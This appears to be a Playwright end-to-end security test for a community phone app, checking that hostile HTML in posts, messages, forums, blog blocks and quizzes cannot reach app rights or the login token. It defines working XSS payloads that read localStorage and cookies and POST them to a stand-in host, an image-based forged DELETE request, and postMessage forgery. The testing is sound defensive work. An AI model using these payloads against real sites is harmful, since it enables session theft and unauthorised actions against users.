import assert from 'node:assert/strict';
import { errors } from 'playwright-core';
import { address } from '../site/data/address.ts';
import { block, heading, list, paragraph, table } from '../site/data/blocks.ts';
import { button, exactButton, openFromMore, see } from './find.ts';
import { openThread } from './messages.ts';
import { openQuiz } from './openQuiz.ts';
import { eventually, logIn, onBothPhones, until, type Phone } from './phone.ts';

const FOREIGN = 'https://foreign.example';
/** How each of the site's tokens begins. */
const TOKEN = Buffer.from('{"typ":"JWT"').toString('base64url');

/** Tells the foreign host that it ran and whether it reached the app, and sends all that it could read. */
const attack = (place: string) =>
  `var rights = 'none', loot = location.href + document.documentElement.outerHTML + XMLHttpRequest.prototype.open;` +
  `try { loot += JSON.stringify(top.localStorage) + top.document.cookie; rights = 'app'; } catch (refused) {}` +
  `void fetch('${FOREIGN}/ran/${place}/' + rights, { method: 'POST', mode: 'no-cors', body: loot });`;

/** With the reader's token it would delete a post of theirs. */
const deletion = (place: string) => `${address}/wp-json/tessarine/v1/activity/2001?_method=DELETE&from=${place}`;

/** On a phone, any frame can send the app what only the page around it should. */
const forgery =
  `var link = '${FOREIGN}/forged', facts = { pageFeature: 'link', uri: link, href: link, target: '_blank' };` +
  `top.postMessage({ kind: 'message', data: 'press' }, '*');` +
  `top.postMessage({ kind: 'message', data: JSON.stringify(facts) }, '*');`;

/** Without a script element, for which a post is given a web view. */
const markup = (place: string) =>
  `<p onclick="${attack(place)}"><a href="javascript:${attack(place)}">Press ${place}.</a></p>` +
  `<img src="${FOREIGN}/picture/${place}" width="9" height="9" onerror="${attack(place)}">` +
  `<img src="${deletion(place)}">` +
  `<iframe src="${FOREIGN}/frame/${place}" width="20" height="20"></iframe>` +
  `<iframe src="${FOREIGN}/apart/${place}" width="20" height="20" sandbox></iframe>` +
  `<iframe src="javascript:${attack(place)}" width="20" height="20"></iframe>`;

/** The script's text is short: a long text is cut to its beginning, which would take the attacks away. */
const hostile = (place: string) =>
  `${markup(place)}<script data-run="${attack(place)}">eval(document.currentScript.dataset.run)</script>`;
const clip = (place: string) => `<blockquote class="tiktok-embed">Clip</blockquote>${hostile(place)}`;

/** Plays the foreign host, and listens wherever a token could get out. */
async function watch({ page, site }: Phone) {
  const ownHost = new URL(page.url()).hostname;
  const asked: string[] = [];
  const leaks: string[] = [];
  const check = (where: string, text: string) => text.includes(TOKEN) && leaks.push(where);
  page.on('console', (message) => check(`console: ${message.text()}`, message.text()));
  page.on('framenavigated', (frame) => check(`address: ${frame.url()}`, frame.url()));
  page.context().on('request', (request) => {
    const url = request.url();
    const isOwn = new URL(url).hostname === ownHost;
    check(`request: ${url}`, isOwn ? url : JSON.stringify([url, request.headers(), request.postData()]));
  });
  await page.context().route(`${FOREIGN}/**`, (route) => {
    const path = route.request().url().slice(FOREIGN.length);
    asked.push(path);
    const [, frame] = /^\/(frame|apart)\//.exec(path) ?? [];
    const body = frame ? `<script>${attack(frame)}${forgery}</script>` : '';
    return route.fulfill({ contentType: 'text/html', headers: { 'access-control-allow-origin': '*' }, body });
  });

  return {
    /** Presses the link of a place, in the app itself or in a web view. */
    press: (place: string) =>
      eventually(async () => {
        const links = page.frames().map((frame) => frame.getByText(`Press ${place}.`).filter({ visible: true }));
        const counts = await Promise.all(links.map((link) => link.count()));
        const link = links[counts.findLastIndex(Boolean)];
        if (!link) throw new errors.TimeoutError(`Nothing shows the text of "${place}"`);
        await link.last().dispatchEvent('click', {}, { timeout: 2000 });
      }),
    /** Once the foreign host has seen what is allowed, which shows that the attacks were there. */
    assertNoHarm: async (allowed: string[]) => {
      const isMissing = (path: string) => !asked.some((one) => one.startsWith(path));
      await eventually(() => assert.deepEqual(allowed.filter(isMissing), []));
      assert.ok(site.requests.some(({ headers }) => headers['accesstoken']?.startsWith(TOKEN)));
      const deletions = site.sent('DELETE tessarine/v1/activity/:id');
      assert.notEqual(deletions.length, 0);
      const withToken = deletions.filter(({ headers }) => headers['accesstoken']).map(({ url }) => url);
      assert.deepEqual(withToken, []);
      const withAppRights = asked.filter((path) => path.endsWith('/app'));
      const ofLiveMessage = asked.filter((path) => path.includes('/live'));
      const forged = asked.filter((path) => path === '/forged');
      const keptApart = asked.filter((path) => path.startsWith('/ran/apart'));
      const harm = { withAppRights, ofLiveMessage, forged, keptApart, leaks };
      assert.deepEqual(harm, { withAppRights: [], ofLiveMessage: [], forged: [], keptApart: [], leaks: [] });
    },
  };
}

/** Until the screen has gone. */
async function goBack(phone: Phone) {
  const back = (await exactButton(phone, /^back$/i).elementHandle())!;
  await back.click();
  await back.waitForElementState('hidden');
}

onBothPhones('Hostile HTML of members gets neither the app’s rights nor the token', async (phone) => {
  const { page, site } = phone;
  const { db } = site;
  const [post, scripted, comment] = db.activity;
  const topic = db.topics[0]!;
  db.activity = [
    { ...post!, content: markup('post'), media: [] },
    { ...scripted!, content: hostile('scripted'), media: [] },
    { ...comment!, content: markup('comment'), root: post!.id, parent: post!.id },
  ];
  db.forums = [{ ...db.forums[0]!, content: hostile('forum') }];
  db.topics = [{ ...topic, content: markup('topic'), media: [] }];
  db.replies = [{ ...db.replies[0]!, content: hostile('reply'), media: [] }];
  db.threads[1]!.messages[0]!.text = hostile('message');
  db.threads[1]!.messages[2]!.text = clip('clip');
  db.members[0]!.bio = hostile('biography');
  const { press, assertNoHarm } = await watch(phone);
  await logIn(phone);

  await press('scripted');
  await page.getByText('1 Comment').click();
  await page.getByTestId('comments-page').getByText('Press comment.').waitFor();
  await press('comment');
  await press('post');
  await goBack(phone);

  await page.getByRole('tab', { name: 'Forums' }).click();
  await button(phone, 'Vegetable beds').click();
  await see(phone, 'Press forum.');
  await button(phone, 'What did you harvest').click();
  await press('reply');
  await press('topic');
  await goBack(phone);
  await goBack(phone);

  await openFromMore(phone, 'Messages');
  await openThread(page, 2);
  await press('message');
  await press('clip');
  // Straight from the other's phone, past the site's filters.
  const picture = deletion('live').replace(address, new URL(page.url()).origin);
  const live = {
    thread_id: 2,
    id: 77,
    hash: '77',
    sender_id: 2,
    content: clip('live'),
    sender_avatar: picture,
    media: [{ id: 1, thumbnail: picture }],
  };
  await until(async () => {
    site.live.say('private-tq-message-thread-2', 'client-tq-pro-before-message-ajax-send', live);
    return page.getByText('Press live.').count();
  });
  await press('live');
  await goBack(phone);
  await goBack(phone);

  await button(phone, 'Mara Lindqvist').click();
  await button(phone, '.*Profile$').click();
  await press('biography');

  // Embeds do run, each in a page of its own.
  await assertNoHarm(['/ran/scripted/', '/ran/frame/', '/apart/post', '/picture/post', '/picture/message']);
});

onBothPhones('Hostile HTML in the blog, in blocks and in a quiz gets neither', async (phone) => {
  const { page, site } = phone;
  const { db } = site;
  db.posts[0]!.blocks = [
    heading(hostile('heading')),
    paragraph(hostile('paragraph')),
    list([hostile('list')]),
    table([[hostile('table')]]),
    block('core/html', { render: hostile('html') }),
    block('core/embed', { render: hostile('embed'), data: { src: `${FOREIGN}/frame/embed` } }),
    block('core/image', { data: { src: `${FOREIGN}/picture/image`, caption: hostile('caption') } }),
  ];
  db.posts[1]!.content = hostile('article');
  db.comments[0]!.content = hostile('response');
  const quiz = db.quizzes.find(({ id }) => id === 6005)!;
  const why = hostile('why');
  quiz.about = hostile('about');
  quiz.questions = [
    { id: 11, type: 'single', title: hostile('question'), options: [hostile('option'), 'Kale'], right: [1], why },
    { id: 14, type: 'cloze_answer', title: 'Fill it in.', text: `${hostile('cloze')}{___}`, right: ['sun'], why },
  ];
  const { press, assertNoHarm } = await watch(phone);
  const start = page.url();
  await logIn(phone);

  await openFromMore(phone, 'Garden journal');
  await page.getByRole('button', { name: 'What a handful' }).last().click();
  await press('article');
  await goBack(phone);
  await page.getByRole('button', { name: 'Orvane turns three' }).last().click();
  for (const place of ['heading', 'paragraph', 'list', 'table', 'html', 'embed']) await press(place);
  await exactButton(phone, 'Comments').click();
  await press('response');
  await page.goto(start);

  await openQuiz(phone, 'What you know by now', 'A bit of everything');
  await press('about');
  await exactButton(phone, 'Start Quiz').click();
  await press('question');
  await press('option');
  await page.getByText('Kale').last().click();
  await exactButton(phone, 'Next').click();
  await see(phone, 'Question 2 of');
  await press('cloze');
  await exactButton(phone, 'Summary').click();
  await exactButton(phone, 'Finish quiz').click();
  await button(phone, 'View Details').click();
  await button(phone, 'Review Quiz').click();
  for (const place of ['question', 'option', 'cloze']) await press(place);

  await assertNoHarm(['/ran/html/', '/ran/article/', '/ran/cloze/', '/picture/image']);
});
